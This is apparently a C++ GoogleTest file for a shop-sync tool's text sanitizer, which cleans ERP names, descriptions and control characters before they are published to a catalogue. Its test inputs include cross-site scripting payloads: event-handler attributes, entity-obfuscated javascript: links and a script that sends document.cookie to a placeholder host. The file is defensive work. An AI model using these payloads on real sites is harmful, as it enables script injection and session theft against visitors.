// ERP texts cleaned of what the shop refuses before they reach its catalogue:
// catalogue names, descriptions that could run a script in a visitor's
// browser, control characters.

#include <gtest/gtest.h>

#include "sync/RegistroVolcado.h"
#include "sync/TextosTienda.h"

namespace {

struct Caso {
    const char* porque;
    QString entrada;
    QString salida;
    const char* cambio;  // a piece of the warning; "" when nothing changes
};

void Comprueba(const std::vector<Caso>& casos, TextoLimpio (*limpia)(const QString&)) {
    for (const Caso& c : casos) {
        SCOPED_TRACE(std::string(c.porque) + ": " + c.entrada.toStdString());
        const TextoLimpio r = limpia(c.entrada);
        EXPECT_EQ(r.texto, c.salida);
        if (*c.cambio == 0) {
            EXPECT_TRUE(r.cambios.isEmpty()) << r.cambios.join('|').toStdString();
        } else {
            EXPECT_TRUE(r.cambios.join('|').contains(QString::fromUtf8(c.cambio)))
                << r.cambios.join('|').toStdString();
        }
    }
}

TEST(TextosTienda, LosNombresSiguenLaReglaDeLaTiendaParaNombresDeCatalogo) {
    Comprueba(
        {
            {"a plain name", "Martillo de carpintero 500 g", "Martillo de carpintero 500 g", ""},
            {"accents, quotes and symbols the shop accepts", "Llave 3/8\" «Pro» & Cía. (50%)",
             "Llave 3/8\" «Pro» & Cía. (50%)", ""},
            {"a script element", "<script>alert(1)</script>", " script alert(1) /script ", "«<>»"},
            {"every refused character", "a<b>c;d=e#f{g}h", "a b c d e f g h", "«<>;=#{}»"},
            {"an empty name", "", "", ""},
        },
        &NombreCatalogo);
}

TEST(TextosTienda, LasDescripcionesConservanSuMarcadoSinScripts) {
    Comprueba(
        {
            {"markup the shop accepts stays as written",
             "<p class=\"x\">Acero <b>templado</b><br/>Medidas: 3 &lt; 5</p>",
             "<p class=\"x\">Acero <b>templado</b><br/>Medidas: 3 &lt; 5</p>", ""},
            {"a less-than sign that opens no tag", "a < b y c <3", "a < b y c <3", ""},
            {"a comment stays", "<!-- nota --><p>x</p>", "<!-- nota --><p>x</p>", ""},
            {"a script element goes with its content",
             "<p>Antes</p><script>document.location='http://x/?'+document.cookie</script><p>"
             "Después</p>",
             "<p>Antes</p><p>Después</p>", "elementos script"},
            {"in capitals, with attributes and a closing tag with blanks",
             "a<SCRIPT type=\"text/javascript\">x()</SCRIPT >b", "ab", "elementos script"},
            {"a script never closed takes the rest", "a<script>x()", "a", "elementos script"},
            {"a script element written with a slash", "a<script/src=//x.js></script>b", "ab",
             "elementos script"},
            {"an iframe goes with its content",
             "<p>x</p><iframe src=\"http://x\" width=1>y</iframe>", "<p>x</p>", "elementos iframe"},
            {"a stray closing script tag", "a</script>b", "ab", "elementos script"},
            {"an event attribute goes, the element stays",
             "<img src=\"a.jpg\" onerror=\"alert(1)\" alt='x'>", "<img src=\"a.jpg\" alt='x'>",
             "atributos on"},
            {"event attributes in any case and unquoted",
             "<div OnMouseOver=alert(1) class=c onclick = 'x'>t</div>", "<div class=c>t</div>",
             "atributos on"},
            {"a self-closing tag keeps its slash", "<img src=a.jpg onload=x() />",
             "<img src=a.jpg />", "atributos on"},
            {"a javascript: address goes", "<a href=\"javascript:alert(1)\">x</a>", "<a>x</a>",
             "javascript:"},
            {"a javascript: address written with entities, blanks and capitals",
             "<a title=t href=\" JaVa&#x09;Script&colon;alert(1)\">x</a>", "<a title=t>x</a>",
             "javascript:"},
            {"with decimal references", "<a href=\"&#106;&#97;vascript:x()\">x</a>", "<a>x</a>",
             "javascript:"},
            {"a vbscript: address goes", "<a href='vbscript:msgbox(1)'>x</a>", "<a>x</a>",
             "javascript:"},
            {"an ordinary address stays", "<a href=\"http://tienda/javascript-curso\">x</a>",
             "<a href=\"http://tienda/javascript-curso\">x</a>", ""},
            {"the word onion in a text is no attribute", "<p>onion=rings</p>", "<p>onion=rings</p>",
             ""},
        },
        &DescripcionSegura);
}

TEST(TextosTienda, LosCaracteresDeControlSeCambianPorBlancos) {
    Comprueba(
        {
            {"tab and line breaks stay", "a\tb\r\nc\nd", "a\tb\r\nc\nd", ""},
            {"a bell and a NUL", QStringLiteral("a\x07") + QChar(0) + QStringLiteral("b"), "a  b",
             "U+0007 U+0000"},
            {"an escape sequence", "rojo\x1B[31m", "rojo [31m", "U+001B"},
            {"delete and a C1 control", QStringLiteral("x\x7F") + QChar(0x85) + "y", "x  y",
             "U+007F U+0085"},
        },
        &SinCaracteresControl);
}

TEST(TextosTienda, CadaCampoRecibeSuLimpiezaYUnAvisoNombraQuienYCampo) {
    struct CasoCampo {
        const char* campo;
        QString entrada;
        QString salida;
    };
    const QString hostil = QStringLiteral("<b onclick=x()>A;B</b>\x07");
    const std::vector<CasoCampo> casos = {
        {"ps_product_lang.name", hostil, " b onclick x() A B /b  "},
        {"ps_category_lang.name", hostil, " b onclick x() A B /b  "},
        {"ps_image_lang.legend", hostil, " b onclick x() A B /b  "},
        {"ps_product_lang.description", hostil, "<b>A;B</b> "},
        {"ps_product_lang.description_short", hostil, "<b>A;B</b> "},
        {"ps_category_lang.description", hostil, "<b>A;B</b> "},
        {"ps_product_lang.meta_title", hostil, "<b onclick=x()>A;B</b> "},
    };
    for (const CasoCampo& c : casos) {
        SCOPED_TRACE(c.campo);
        RegistroVolcado registro;
        QStringList lineas;
        registro.Suscribe([&](TipoLinea, const QString& l) { lineas << l; });
        EXPECT_EQ(TextoParaTienda(registro, QStringLiteral("Artículo 1001 (idioma 1)"),
                                  QLatin1String(c.campo), c.entrada),
                  c.salida);
        ASSERT_EQ(lineas.size(), 1) << lineas.join('\n').toStdString();
        EXPECT_TRUE(lineas[0].contains(QStringLiteral("AVISO: Artículo 1001 (idioma 1), campo ") +
                                       QLatin1String(c.campo) + QStringLiteral(": ")))
            << lineas[0].toStdString();
    }
    RegistroVolcado registro;
    QStringList lineas;
    registro.Suscribe([&](TipoLinea, const QString& l) { lineas << l; });
    EXPECT_EQ(
        TextoParaTienda(registro, QStringLiteral("Familia 10 (idioma 1)"),
                        QStringLiteral("ps_category_lang.name"), QStringLiteral("Herramientas")),
        QStringLiteral("Herramientas"));
    EXPECT_TRUE(lineas.isEmpty()) << "nothing changed, nothing to say";
}

}  // namespace
